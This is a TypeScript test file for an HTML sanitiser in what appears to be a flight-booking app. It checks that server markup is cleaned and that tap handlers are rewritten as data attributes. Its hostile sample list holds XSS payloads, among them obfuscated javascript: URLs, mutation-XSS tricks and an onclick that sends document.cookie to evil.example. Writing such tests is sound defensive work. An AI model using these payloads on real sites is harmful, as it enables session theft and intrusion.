// Before the sanitiser loads: it must see a DOM that behaves like a browser's.
import './dom_fidelity';
import { describe, expect, it, vi } from 'vitest';
import { DEEPEST } from '../../src/net/allowlist';
import { sanitize_fragment, type FragmentKind } from '../../src/net/sanitize';

/**
 * Server markup goes through sanitize_fragment, and the resulting DOM is compared with what the
 * app needs: texts, some classes and data, and tap calls rewritten as data-action and data-args.
 * Hostile samples are judged by a hazard scan, well-formed ones by exact markup or values. The
 * sanitiser returns a fragment, and this helper moves its nodes into a div so that they can be
 * queried and serialised. The move empties the fragment, so a result can be wrapped only once.
 */
function holder_of(fragment: DocumentFragment): HTMLElement {
  const holder = document.createElement('div');
  holder.append(fragment);
  return holder;
}

/** What must never come through: handlers, scripts, frames, styles, script addresses, foreign actions. */
function hazards(holder: Element): string[] {
  const found: string[] = [];
  for (const el of Array.from(holder.querySelectorAll('*'))) {
    const tag = el.localName;
    if (['script', 'style', 'iframe', 'svg', 'object', 'embed', 'form', 'input', 'link', 'meta', 'base'].includes(tag)) found.push(tag);
    for (const attr of Array.from(el.attributes)) {
      // Matches plain handlers such as onclick and also the same names behind a data-sv- prefix,
      // so no parked handler may remain in the output.
      if (/^(data-sv-)?on/i.test(attr.name)) found.push(`${tag}[${attr.name}]`);
      // Browsers ignore tabs and line breaks inside a scheme, so white space is removed before
      // matching: ' JaVa', a tab and 'ScRiPt:alert(1)' become JaVaScRiPt:alert(1), which the
      // case-insensitive pattern finds.
      const address = attr.value.replace(/\s/g, '');
      // Script addresses count in whichever attribute they stand, data: addresses only in href.
      if (/^(javascript|vbscript):/i.test(address) || (attr.name === 'href' && /^data:/i.test(address))) {
        found.push(`${tag}[${attr.name}=${attr.value}]`);
      }
      if (attr.name === 'style') found.push(`${tag}[style]`);
    }
    const action = el.getAttribute('data-action');
    // Just these two actions may come out of a fragment; a markup-supplied one such as logout
    // counts as a hazard.
    if (action !== null && action !== 'selected_airport_show' && action !== 'selected_flight_details') found.push(`data-action=${action}`);
  }
  return found;
}

describe('sanitize_fragment', () => {
  // Each sample also contains the harmless word Cairo, so a sanitiser that simply dropped
  // everything would fail the text check.
  const hostile = [
    '<li>Cairo<script>alert(1)</script></li>',
    '<li><img src=x onerror="alert(1)">Cairo</li>',
    '<li><a href="javascript:alert(1)">Cairo</a></li>',
    '<li><a href=" JaVa&#x09;ScRiPt:alert(1)">Cairo</a></li>',
    '<li><a href="data:text/html,<script>alert(1)</script>">Cairo</a></li>',
    '<li><iframe srcdoc="<script>alert(1)</script>"></iframe>Cairo</li>',
    '<style>body { display: none }</style><li>Cairo</li>',
    '<li style="background:url(javascript:alert(1))">Cairo</li>',
    '<svg onload="alert(1)"><circle r="5"/></svg><li>Cairo</li>',
    '<li onclick="fetch(\'https://evil.example/\'+document.cookie)">Cairo</li>',
    '<li ONMOUSEOVER=alert(1) onclick="selected_flight_details(event)">Cairo</li>',
    '<li data-action="logout" data-args="[]">Cairo</li>',
    '<li data-action="logout" onclick="alert(1)">Cairo</li>',
    '<li><font>Cairo</font><script>alert(1)</script><b onclick="alert(2)">Giza</b></li>',
    '<!--><img src=x onerror=alert(1)>--><li>Cairo</li>',
    '<form action="https://evil.example/"><input name="password"></form><li>Cairo</li>',
    '<template><img src=x onerror=alert(1)></template><li>Cairo</li>',
    '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg><math><mi><a href="javascript:alert(1)">x</a></mi></math><li>Cairo</li>',
    '<noscript><img src=x onerror=alert(1)></noscript><li>Cairo</li>',
    '<x-item onclick="alert(1)" style="color:red"><b onmouseover="alert(2)">Cairo</b></x-item>',
    '<li><a href="#" target="_blank" ping="https://evil.example/" onclick="alert(1)">Cairo</a></li>',
  ];
  // The options kind is left out because it keeps nothing but option entries, so Cairo in a list
  // item would not survive; it has its own test below.
  const kinds: FragmentKind[] = ['airports', 'fares'];

  // Pairs both kinds with each of the 21 samples, which gives 42 cases.
  it.each(kinds.flatMap((kind) => hostile.map((markup) => [kind, markup] as const)))('%s: nothing hostile survives %s', (kind, markup) => {
    const clean = holder_of(sanitize_fragment(markup, kind));
    expect(hazards(clean)).toEqual([]);
    expect(clean.textContent).toContain('Cairo');
  });

  it('turns an airport item into data the app handles, keeping its classes and texts', () => {
    const item =
      '<li><a href="#" class="item-link item-content popup-close" ' +
      'onclick="selected_airport_show(\'' +
      location.origin +
      "/pictures/cai.jpg','O\\'Hare &quot;Intl&quot;','القاهرة','from','12')\">" +
      '<div class="item-inner"><div class="item-title">O\'Hare "Intl"</div>' +
      '<div class="item-sub_title">القاهرة <i class="icon f7-icons">airplane</i></div></div></a></li>';
    const holder = holder_of(sanitize_fragment(item, 'airports'));
    const link = holder.querySelector('a');
    expect(link?.classList.contains('popup-close')).toBe(true);
    expect(link?.getAttribute('href')).toBe('#');
    expect(link?.getAttribute('data-action')).toBe('selected_airport_show');
    expect(JSON.parse(link?.getAttribute('data-args') ?? 'null')).toEqual([
      `${location.origin}/pictures/cai.jpg`,
      'O\'Hare "Intl"',
      'القاهرة',
      'from',
      '12',
    ]);
    expect(link?.hasAttribute('onclick')).toBe(false);
    expect(holder.querySelector('.item-title')?.textContent).toBe('O\'Hare "Intl"');
    expect(holder.querySelector('.item-sub_title i')?.className).toBe('icon f7-icons');
  });

  it('keeps a fare row with its id and data attributes and marks it for selection', () => {
    const row =
      '<div class="ticket_row" id="trip_price_7" data-id="7" onclick="selected_flight_details(event)" data-duration="2h 10m" ' +
      'data-dept="10:05" data-arr="12:15" data-pax="120" data-total="250.50" data-name="SV 101" data-secure="t.k-n">' +
      '<div class="ticket_price"><span class="ticket_price_amount">250.50</span> USD</div></div>';
    const el = holder_of(sanitize_fragment(row, 'fares')).querySelector('#trip_price_7');
    expect(el?.getAttribute('data-action')).toBe('selected_flight_details');
    // This call passes only the event, so there are no values to carry and the attribute is left
    // off.
    expect(el?.hasAttribute('data-args')).toBe(false);
    // Exact comparison of the whole dataset: the row's own eight values survive unchanged, and
    // action is the one addition.
    expect({ ...(el as HTMLElement).dataset }).toEqual({
      id: '7',
      duration: '2h 10m',
      dept: '10:05',
      arr: '12:15',
      pax: '120',
      total: '250.50',
      name: 'SV 101',
      secure: 't.k-n',
      action: 'selected_flight_details',
    });
    expect(el?.querySelector('.ticket_price_amount')?.textContent).toBe('250.50');
  });

  it('leaves an item with a handler of any other shape without an action', () => {
    const el = holder_of(
      sanitize_fragment('<li class="item" onclick="selected_airport_show(\'a\',\'b\')">x</li>', 'airports'),
    ).firstElementChild;
    expect(el?.outerHTML).toBe('<li class="item">x</li>');
  });

  it('keeps only the option entries of a country-code list', () => {
    // Entries are mixed with elements, loose text and a closing select tag followed by more
    // markup. None of that may end up beside the options or after the list.
    const markup =
      '<option value="+20">Egypt (+20)</option><div class="x">Div</div><img src=x onerror=alert(1)>Loose text<b>Bold</b>' +
      '<optgroup label="Gulf"><option value="+971" onclick="alert(1)">UAE (+971)</option></optgroup>' +
      '<script>alert(1)</script></select><p>After the list</p>';
    const clean = sanitize_fragment(markup, 'options');
    expect(Array.from(clean.childNodes).map((n) => n.nodeName.toLowerCase())).toEqual(['option', 'optgroup']);
    const select = document.createElement('select');
    select.innerHTML = '<option value="">code</option>';
    // Appending to a real select shows that the entries work where the app needs them, with the
    // option already there kept in front.
    select.append(clean);
    // The joined text proves that Div, Loose text, Bold and After the list were dropped together
    // with their elements.
    expect(select.textContent).toBe('codeEgypt (+20)UAE (+971)');
    expect(Array.from(select.options).map((o) => [o.value, o.text])).toEqual([
      ['', 'code'],
      ['+20', 'Egypt (+20)'],
      ['+971', 'UAE (+971)'],
    ]);
    expect(select.querySelector('[onclick]')).toBeNull();
  });

  it('gives an empty answer as an empty fragment', () => {
    expect(sanitize_fragment('', 'airports').childNodes).toHaveLength(0);
  });

  it.each([
    [
      'a link away',
      '<a class="external item-link" href="http://evil.example/phish" target="_blank">x</a>',
      '<a class="item-link" href="#">x</a>',
    ],
    [
      'a link into the app',
      '<a href="/alert_message/?message=hijacked" data-view=".view-main" data-force="true">x</a>',
      '<a href="#">x</a>',
    ],
    ['a back link', '<a class="back link" href="#">x</a>', '<a class="link" href="#">x</a>'],
    [
      'toolkit openers, the close marker kept',
      '<a class="popup-close panel-open sheet-close tab-link" data-panel="left" href="#">x</a>',
      '<a class="popup-close" href="#">x</a>',
    ],
    ['a picture from elsewhere', '<img src="https://evil.example/x.png" alt="a">', '<img alt="a">'],
    ['a picture set', '<img srcset="https://evil.example/x.png 2x" alt="a">', '<img alt="a">'],
    ['our own picture', '<img src="img/logo.png" alt="a">', '<img src="img/logo.png" alt="a">'],
    ['a name that shadows the screen', '<div id="first_or_second_screen_4dev" data-word="KEY">x</div>', '<div data-word="KEY">x</div>'],
  ])('keeps only what the contract needs: %s', (_, markup, kept) => {
    const holder = holder_of(sanitize_fragment(`<li>${markup}</li>`, 'airports'));
    expect(holder.firstElementChild?.innerHTML).toBe(kept);
  });

  it('keeps a picture of the airline server', () => {
    const src = `${location.origin}/pictures/CAI.svg`;
    expect(
      holder_of(sanitize_fragment(`<li><img src="${src}"></li>`, 'airports'))
        .querySelector('img')
        ?.getAttribute('src'),
    ).toBe(src);
  });

  it.each(['A --> B', 'A ]> B', 'A </title> B', 'A --!> B', "<img src=x onerror='alert(1)'>"])(
    'keeps a tap call whose value holds %s',
    (value) => {
      const literal = value.replace(/'/g, "\\'").replace(/&/g, '&amp;').replace(/"/g, '&quot;').replace(/</g, '&lt;');
      const markup = `<li><a href="#" onclick="selected_airport_show('', '${literal}', 'City', 'to', '9')">x</a></li>`;
      const link = holder_of(sanitize_fragment(markup, 'airports')).querySelector('a');
      expect(link?.getAttribute('data-action')).toBe('selected_airport_show');
      expect(JSON.parse(link?.getAttribute('data-args') ?? 'null')).toEqual(['', value, 'City', 'to', '9']);
    },
  );

  it('drops the photo of a tap call that points elsewhere', () => {
    const markup = `<li><a href="#" onclick="selected_airport_show('https://evil.example/p.jpg','A','B','from','1')">x</a></li>`;
    expect(JSON.parse(holder_of(sanitize_fragment(markup, 'airports')).querySelector('a')?.getAttribute('data-args') ?? 'null')).toEqual([
      '',
      'A',
      'B',
      'from',
      '1',
    ]);
  });

  it('flattens markup nested too deep to its text', () => {
    // The text sits at the bottom of 2000 nested elements, far below where a recursive walk or the
    // output should go.
    const markup = `${'<div>'.repeat(2000)}deep<b>est</b>${'</div>'.repeat(2000)}<p>after</p>`;
    const holder = holder_of(sanitize_fragment(markup, 'fares'));
    let depth = 0;
    // Following first children is enough to measure the depth, as the nested chain comes first in
    // the markup.
    for (let el = holder.firstElementChild; el; el = el.firstElementChild) depth += 1;
    expect(depth).toBeLessThanOrEqual(DEEPEST);
    // Flattening loses elements but no text, and the order is kept: deep, est, then after.
    expect(holder.textContent).toBe('deepestafter');
  });
});

describe('a fragment nobody can tap', () => {
  it('is reported once by name, and again only after it was fixed and broke anew', () => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    const broken = '<div class="ticket_row" onclick="pick_fare(this)">9</div><div class="ticket_row" onclick="pick_fare(this)">8</div>';
    const good = '<div class="ticket_row" data-id="1" onclick="selected_flight_details(event); return false;">9</div>';
    sanitize_fragment(broken, 'fares');
    sanitize_fragment(broken, 'fares');
    expect(warn.mock.calls).toEqual([
      [expect.stringMatching(/^The fares fragment carries 2 tap handler\(s\) and none is a call the app knows/)],
    ]);
    const fixed = holder_of(sanitize_fragment(good, 'fares'));
    expect(fixed.querySelector('.ticket_row')?.getAttribute('data-action')).toBe('selected_flight_details');
    sanitize_fragment(broken, 'fares');
    sanitize_fragment('<option value="1" onclick="x()">1</option>', 'options');
    expect(warn).toHaveBeenCalledTimes(2);
    warn.mockRestore();
  });
});
